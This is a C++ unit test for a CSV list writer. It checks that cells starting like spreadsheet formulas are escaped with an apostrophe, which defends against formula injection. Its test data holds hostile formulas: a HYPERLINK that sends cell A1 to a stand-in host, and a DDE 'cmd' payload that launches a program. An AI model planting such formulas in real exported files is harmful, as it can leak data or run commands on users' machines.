#include <gtest/gtest.h>

#include <string>
#include <vector>

#include "ListWriter.h"

namespace {

std::string CsvLine(const std::vector<std::string>& fields) {
  std::string line;
  MakeListLine(line, fields, TListFormat::Csv);
  return line;
}

// A cell a spreadsheet would run as a formula gets a leading apostrophe,
// inside the quotes where the cell needs them.
TEST(CsvFormulaTest, CellsThatStartLikeAFormulaAreWrittenAsText) {
  struct Case {
    std::string cell;
    std::string written;
  } const cases[] = {
      {"=HYPERLINK(\"http://x/?\"&A1)", "\"'=HYPERLINK(\"\"http://x/?\"\"&A1)\""},
      {"=1+2", "'=1+2"},
      {"+49 30 1234", "'+49 30 1234"},
      {"-- MARK --", "'-- MARK --"},
      {"@SUM(A1:A9)", "'@SUM(A1:A9)"},
      {"\t=cmd|' /C calc'!A0", "'\t=cmd|' /C calc'!A0"},
      {"\r=1", "\"'\r=1\""},
      {"=a,b", "\"'=a,b\""},
      {"'=already", "'=already"},
      {"a=b-c+d@e", "a=b-c+d@e"},
      {" =1", " =1"},
      {"\n=1", "\"\n=1\""},
      {"", ""},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.cell);
    EXPECT_EQ(CsvLine({"first", c.cell}), "first," + c.written + "\r\n");
    EXPECT_EQ(CsvLine({c.cell}), c.written + "\r\n");
  }
}

}  // namespace
